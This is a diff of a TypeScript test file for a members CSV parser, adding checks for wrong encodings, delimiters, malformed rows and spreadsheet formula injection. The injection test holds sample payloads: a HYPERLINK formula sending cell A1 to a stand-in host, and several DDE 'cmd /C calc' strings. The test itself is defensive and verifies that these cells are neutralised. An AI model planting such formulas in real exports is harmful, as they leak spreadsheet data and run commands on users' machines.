@@ -2,18 +2,19 @@ import assert from 'node:assert/strict';
 import fs from 'node:fs';
 import { describe, it } from 'node:test';
 import { fileURLToPath } from 'node:url';
-import { formatMembersCsv, MembersFileError, parseMembersCsv } from './membersCsv';
+import { CsvFileError } from './csvSheet';
+import { formatMembersCsv, parseMembersCsv } from './membersCsv';
 
 const SAMPLE = fileURLToPath(new URL('../../../docs/members-sample.csv', import.meta.url));
 const HEADER =
   'mobile,first_name,last_name,phone1_number,email1,email2,address1_type,address1_latitude,address1_longitude';
 const SPOUSE_HEADER = 'mobile,first_name,spouse_first_name,spouse_last_name,spouse_dob';
 
-function problemsOf(content: string): string[] {
+function problemsOf(content: string | Uint8Array): string[] {
   try {
     parseMembersCsv(content, 'm.csv');
   } catch (error) {
-    assert.ok(error instanceof MembersFileError, String(error));
+    assert.ok(error instanceof CsvFileError, String(error));
     return error.message.split('\n');
   }
   return [];
@@ -98,10 +99,107 @@ describe('the members file', () => {
     ]);
   });
 
-  it('names the line of a row with too few or too many cells', () => {
-    assert.deepEqual(problemsOf('mobile,first_name\n9000000001,Asha\n9000000002\n'), [
-      'm.csv: not CSV: Invalid Record Length: expect 2, got 1 on line 3',
-    ]);
+  it('refuses in plain words what a spreadsheet saved otherwise, naming its row and column', () => {
+    const saveAs = 'In your spreadsheet choose Save As → CSV UTF-8 (Comma delimited).';
+    const text = 'mobile,first_name,last_name\n9000000001,José,D’Souza\n';
+    const cases: Array<[string, string | Uint8Array, string[]]> = [
+      [
+        'CSV (Comma delimited), that is Windows-1252',
+        Buffer.from("mobile,first_name,last_name\n9000000002,Asha,Rao\n9000000001,José,D'Souza\n", 'latin1'),
+        [`m.csv: row 3, first_name: This file is not saved as UTF-8. ${saveAs}`],
+      ],
+      [
+        'UTF-16 with its byte order mark (Unicode Text)',
+        Buffer.from(`\ufeff${text}`, 'utf16le'),
+        [`m.csv: This file is saved as UTF-16 (Unicode Text), not UTF-8. ${saveAs}`],
+      ],
+      [
+        'UTF-16 without one',
+        Buffer.from(text, 'utf16le'),
+        [`m.csv: This file is saved as UTF-16 (Unicode Text), not UTF-8. ${saveAs}`],
+      ],
+      [
+        'a workbook',
+        Buffer.from([0x50, 0x4b, 0x03, 0x04, 0x14, 0, 6, 0, 8, 0, 0, 0, 0x21, 0]),
+        [`m.csv: This is a spreadsheet workbook (.xlsx or .ods), not a CSV file. ${saveAs}`],
+      ],
+      [
+        'semicolons, a quoted cell holding one',
+        'mobile;first_name;last_name\n9000000001;Jose;"D\'Souza; Jr."\n',
+        [`m.csv: row 1: The cells of this file are separated by semicolons (;), not commas. ${saveAs}`],
+      ],
+      [
+        'a NUL in a cell',
+        'mobile,first_name,last_name\n9000000001,As\0ha,Rao\n',
+        ['m.csv: row 2, first_name: holds a NUL character (an invisible zero byte); retype the cell'],
+      ],
+      [
+        'a short row',
+        'mobile,first_name,last_name\n9000000001,Asha,Rao\n9000000002\n',
+        [
+          'm.csv: row 3, first_name: the row ends before this column: it has 1 cell(s) where the header has 3; a comma or a cell is missing',
+        ],
+      ],
+      [
+        'a value under a column without a name',
+        'mobile,first_name,,\n9000000001,Asha,,\n9000000002,Bharat,,x\n',
+        [
+          'm.csv: row 3, column D: holds a value, but the column has no name in the header (row 1); name the column or clear it',
+        ],
+      ],
+      [
+        'blank rows and a cell over two lines before the bad row',
+        'mobile,first_name,hobbies\n\n9000000001,Asha,"chess,\ncricket"\n,,\n9000000002,,\n',
+        ['m.csv: row 5, first_name: is required'],
+      ],
+      [
+        'a quote never closed',
+        'mobile,first_name\n9000000001,Asha\n9000000002,"Bharat\n',
+        ['m.csv: row 3: a cell opens a quote (") that is never closed; the file ends inside it'],
+      ],
+    ];
+    for (const [name, content, expected] of cases) assert.deepEqual(problemsOf(content), expected, name);
+  });
+
+  it('reads UTF-8 with a byte order mark, and drops unnamed columns that hold nothing', () => {
+    const members = parseMembersCsv(
+      Buffer.from(
+        '\ufeffmobile,first_name,last_name,,\n9000000001,José,D’Souza,,\n9000000002,आदित्य,\n',
+        'utf8',
+      ),
+      'm.csv',
+    );
+    assert.deepEqual(
+      members.map((m) => [m.mobile, m.firstName, m.lastName]),
+      [
+        ['9000000001', 'José', 'D’Souza'],
+        ['9000000002', 'आदित्य', ''],
+      ],
+    );
+  });
+
+  it('guards cells a spreadsheet would run, and reads them back so that a second export is the same file', () => {
+    const [member] = parseMembersCsv(fs.readFileSync(SAMPLE, 'utf8'), SAMPLE);
+    const risky = {
+      ...member!,
+      firstName: '=HYPERLINK("http://x.example/?"&A1,"Click")',
+      lastName: "'=already guarded",
+      occupation: "+cmd|' /C calc'!A0",
+      hobbies: "@SUM(1+1)*cmd|' /C calc'!A0",
+      occupationName: "'90s music",
+      businesses: [{ ...member!.businesses[0]!, description: "-2+3+cmd|' /C calc'!A0" }],
+      addresses: [
+        { ...member!.addresses[0]!, line1: '+91 20 2553 0011', latitude: -33.8688, longitude: -151.2 },
+      ],
+    };
+    const written = formatMembersCsv([risky]);
+    const [, row] = written.split('\n');
+    for (const cell of ["'=HYPERLINK", "''=already", "'+cmd", "'@SUM", "'-2+3", "'+91 20", "'-33.8688"])
+      assert.ok(row!.includes(cell), cell);
+    assert.ok(row!.includes(",'90s music,"), 'a quote before harmless text stays as it is');
+    const read = parseMembersCsv(written, 'm.csv');
+    assert.deepEqual(read, [risky]);
+    assert.equal(formatMembersCsv(read), written);
   });
 
   it('skips empty items and makes the first item preferred when none is marked', () => {
